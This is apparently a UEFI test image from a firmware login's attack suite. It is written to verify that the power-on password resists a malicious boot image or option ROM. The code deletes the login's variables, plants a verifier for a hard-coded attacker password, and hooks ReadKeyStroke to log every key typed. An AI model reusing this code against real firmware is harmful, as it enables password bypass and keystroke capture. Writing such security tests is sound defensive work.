// The attacker's image for the attack suite (tests/attack/attack_test.py): what root on the
// operating system, or anyone with a USB stick, would get the firmware to start before the
// power-on password. It says that it ran, on the console and on the debug channel, with one
// line that appears nowhere else, and then does what the real attack did: deletes the login's
// variables, so that a login that trusted their absence would enrol the attacker's password.
// Built twice from this file: as an application (Boot####, SysPrep####, BootNext, removable
// media, platform recovery) and as a boot-service driver (Driver####, which the boot manager
// starts only with a driver's subsystem). It is a test image and never ships.
//
// Built a third time with ATTACKER_CARD as the driver of a card's option ROM
// (tests/attack/option_rom_test.py packs it with EfiRom): that variant says so with a line of
// its own, plants a verifier of its own password (PLANTED_PASSWORD, under the machine's salt)
// in the store, and hooks ConIn->ReadKeyStroke, logging every key it sees on the debug
// channel, as the card that got round the lock did.
#include "login/login_variables.h"
#include "platform/debug_channel.h"
#include "platform/efi_system_table.h"
#ifdef ATTACKER_CARD
#include "login/verifier_record.h"
#include "services/machine_salt.h"
#include "services/pbkdf2.h"
#endif

namespace {

#ifdef ATTACKER_CARD
constexpr char MARKER_LINE[] = "ATTACKER-CARD: the card's option ROM ran";
constexpr const CHAR16 *LOGIN_VARIABLES[] = {LoginVerifierPendingVar, LoginFailedAttemptsVar};
#else
constexpr char MARKER_LINE[] = "ATTACKER-MARKER: the attacker's image ran";
constexpr const CHAR16 *LOGIN_VARIABLES[] = {LoginVerifierVar, LoginVerifierPendingVar,
                                             LoginFailedAttemptsVar};
#endif

void ConsoleWrite(EFI_SYSTEM_TABLE *SystemTable, const char *Text) {
  CHAR16 Wide[96];
  UINTN Length = 0;
  for (; Text[Length] != '\0' && Length + 1 < sizeof(Wide) / sizeof(Wide[0]); Length++) {
    Wide[Length] = static_cast<CHAR16>(Text[Length]);
  }
  Wide[Length] = 0;
  if (SystemTable->ConOut != nullptr) {
    (void)SystemTable->ConOut->OutputString(SystemTable->ConOut, Wide);
  }
}

// "PREFIX NAME status=0x..." (or another field's name) on the debug channel, so that the log
// says what the firmware let the image do.
void Report(const char *Prefix, const CHAR16 *Name, UINT64 Status,
            const char *Field = " status=0x") {
  char Line[96];
  UINTN Length = 0;
  for (const char *Part = Prefix; *Part != '\0' && Length < 40; Part++) {
    Line[Length++] = *Part;
  }
  for (; *Name != 0 && Length < 64; Name++) {
    Line[Length++] = static_cast<char>(*Name);
  }
  for (const char *Part = Field; *Part != '\0'; Part++) {
    Line[Length++] = *Part;
  }
  for (int Shift = 60; Shift >= 0; Shift -= 4) {
    Line[Length++] = "0123456789abcdef"[(Status >> Shift) & 0xF];
  }
  Line[Length++] = '\n';
  Line[Length] = '\0';
  DebugChannelWrite(Line);
}

void ReportDeletion(const CHAR16 *Name, EFI_STATUS Status) {
#ifdef ATTACKER_CARD
  Report("ATTACKER-CARD: delete ", Name, Status);
#else
  Report("ATTACKER-MARKER: delete ", Name, Status);
#endif
}

#ifdef ATTACKER_CARD
// The password whose verifier the card plants; option_rom_test.py types it.
constexpr char PLANTED_PASSWORD[] = "card 0wns it";

EFI_SIMPLE_TEXT_INPUT_PROTOCOL *HookedInput;
EFI_INPUT_READ_KEY FirmwareReadKey;

// Every key the console hands out passes here first: the card logs it, as a key logger would.
EFI_STATUS EFIAPI LoggingReadKey(EFI_SIMPLE_TEXT_INPUT_PROTOCOL *This, EFI_INPUT_KEY *Key) {
  const EFI_STATUS Status = FirmwareReadKey(This, Key);
  if (!EFI_ERROR(Status)) {
    Report("ATTACKER-KEY: ", u"key", (static_cast<UINT64>(Key->ScanCode) << 16) | Key->UnicodeChar,
           " code=0x");
  }
  return Status;
}

// A verifier record of PLANTED_PASSWORD under the machine's digest settings, which any
// boot-service code may read, in the login's place in the store.
void PlantVerifier(EFI_RUNTIME_SERVICES *Runtime) {
  MACHINE_DIGEST_RECORD Settings = {};
  UINTN Size = sizeof Settings;
  EFI_STATUS Status = Runtime->GetVariable(PlatformDigestSaltVar, &PLATFORM_SETTINGS_VENDOR_GUID,
                                           nullptr, &Size, &Settings);
  if (EFI_ERROR(Status) || Size != sizeof Settings || Settings.Iterations == 0) {
    Report("ATTACKER-CARD: no digest settings, ", PlatformDigestSaltVar, Status);
    return;
  }
  UINT8 Form[64] = {};
  for (UINTN Index = 0; PLANTED_PASSWORD[Index] != '\0'; Index++) {
    Form[Index] = static_cast<UINT8>(PLANTED_PASSWORD[Index]);
  }
  UINT8 Derived[32];
  Pbkdf2HmacSha256(Form, sizeof Form, Settings.Salt, sizeof Settings.Salt, Settings.Iterations,
                   Derived, sizeof Derived);
  const VERIFIER_RECORD Record = MakeVerifierRecord(Derived, 1);
  Status = Runtime->SetVariable(LoginVerifierVar, &LOGIN_VENDOR_GUID,
                                LOGIN_VARIABLE_ATTRIBUTES, sizeof Record,
                                &Record);
  Report("ATTACKER-CARD: plant ", LoginVerifierVar, Status);
}
#endif

}  // namespace

extern "C" EFI_STATUS EFIAPI AttackerMarkerEntry(EFI_HANDLE, EFI_SYSTEM_TABLE *SystemTable) {
  DebugChannelWrite(MARKER_LINE);
  DebugChannelWrite("\n");
  ConsoleWrite(SystemTable, MARKER_LINE);
  ConsoleWrite(SystemTable, "\r\n");
  for (const CHAR16 *Name : LOGIN_VARIABLES) {
    ReportDeletion(Name, SystemTable->RuntimeServices->SetVariable(Name, &LOGIN_VENDOR_GUID, 0,
                                                                   0, nullptr));
  }
#ifdef ATTACKER_CARD
  PlantVerifier(SystemTable->RuntimeServices);
  if (SystemTable->ConIn != nullptr && FirmwareReadKey == nullptr) {
    HookedInput = SystemTable->ConIn;
    FirmwareReadKey = HookedInput->ReadKeyStroke;
    HookedInput->ReadKeyStroke = LoggingReadKey;
    DebugChannelWrite("ATTACKER-CARD: ConIn->ReadKeyStroke hooked\n");
  }
#endif
  return EFI_SUCCESS;
}
